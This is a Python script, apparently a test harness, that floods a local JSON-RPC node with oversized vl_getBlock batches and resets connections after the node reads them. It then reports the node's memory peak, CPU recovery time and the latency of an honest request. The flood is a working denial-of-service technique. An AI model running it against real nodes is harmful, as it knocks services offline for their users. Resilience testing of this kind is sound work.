#!/usr/bin/env python3
"""Clients that ask vl-node for large answers and reset once it has read them.

PARALLEL clients at a time send BATCHES JSON-RPC batches in all, each of
vl_getBlock calls sized so that its answer is just under the node's 10 MiB
answer limit (about 1.3 MB of request), and reset the connection as soon as
the node's process has read the whole body (its side of the connection has
nothing left unread, by /proc/net/tcp). Right after the last reset an honest
batch of about 17 KB of get_block_count calls is sent on a new connection.

Prints, as JSON: the node's VmRSS before the flood and its VmHWM after, how
long after the last reset the node's CPU went back to idle (the first second
in which it used under 5% of a core), and how long the honest batch took.

  reset_flood.py PORT PID BATCHES PARALLEL
"""
import json
import sys
import threading
import time

from raw_http import (
    ANSWER_LIMIT,
    connect,
    cpu_seconds,
    get_block_batch,
    http1_call,
    proc_status_mib,
    reset_on_close,
    rpc_request,
    wait_server_read_all,
)

IDLE_SHARE = 0.05  # of one core, over a second
IDLE_LIMIT_S = 150.0


def flood(port, request, batches, parallel):
    """Sends the batches; the time of the last reset and how many the node
    had not read whole within a minute (reset all the same)."""
    left = [batches]
    lock = threading.Lock()
    last_reset = [0.0]
    unread = [0]

    def client():
        while True:
            with lock:
                if left[0] == 0:
                    return
                left[0] -= 1
            s = connect(port, 60.0)
            try:
                s.sendall(request)
                if not wait_server_read_all(port, s):
                    with lock:
                        unread[0] += 1
                reset_on_close(s)
            finally:
                s.close()
            with lock:
                last_reset[0] = time.monotonic()

    threads = [threading.Thread(target=client) for _ in range(parallel)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    return last_reset[0], unread[0]


def idle_after(pid, since):
    """Seconds from `since` to the start of the first second in which the
    process used under IDLE_SHARE of a core; None past IDLE_LIMIT_S."""
    samples = [(time.monotonic(), cpu_seconds(pid))]
    first = 0
    while samples[-1][0] - since < IDLE_LIMIT_S:
        time.sleep(0.1)
        now, used = time.monotonic(), cpu_seconds(pid)
        samples.append((now, used))
        while now - samples[first + 1][0] >= 1.0:
            first += 1
        at, used_then = samples[first]
        if now - at >= 1.0 and used - used_then < IDLE_SHARE * (now - at):
            return max(0.0, at - since)
    return None


def main():
    port, pid, batches, parallel = (int(a) for a in sys.argv[1:5])
    body, answer = get_block_batch(port, ANSWER_LIMIT - 4096)
    one = b'{"jsonrpc":"2.0","id":1,"method":"get_block_count"}'
    honest = b"[" + b",".join([one] * (17000 // (len(one) + 1))) + b"]"
    idle_rss = proc_status_mib(pid, "VmRSS")

    last_reset, unread = flood(port, rpc_request(body), batches, parallel)
    honest_result = {}

    def honest_call():
        try:
            status, _, start, seconds = http1_call(port, rpc_request(honest), timeout=IDLE_LIMIT_S)
            honest_result.update(status=status, seconds=seconds, ok=status == 200 and b'"result"' in start)
        except OSError as e:
            honest_result.update(status=0, seconds=None, ok=False, error=str(e))

    honest_thread = threading.Thread(target=honest_call)
    honest_thread.start()
    idle = idle_after(pid, last_reset)
    honest_thread.join()
    print(
        json.dumps(
            {
                "batch_bytes": len(body),
                "answer_bytes": answer,
                "honest_batch_bytes": len(honest),
                "not_read_whole": unread,
                "idle_rss_mib": round(idle_rss, 1),
                "vmhwm_mib": round(proc_status_mib(pid, "VmHWM"), 1),
                "idle_after_s": None if idle is None else round(idle, 2),
                "honest_status": honest_result.get("status"),
                "honest_ok": honest_result.get("ok"),
                "honest_s": None if honest_result.get("seconds") is None else round(honest_result["seconds"], 3),
            }
        )
    )


if __name__ == "__main__":
    main()
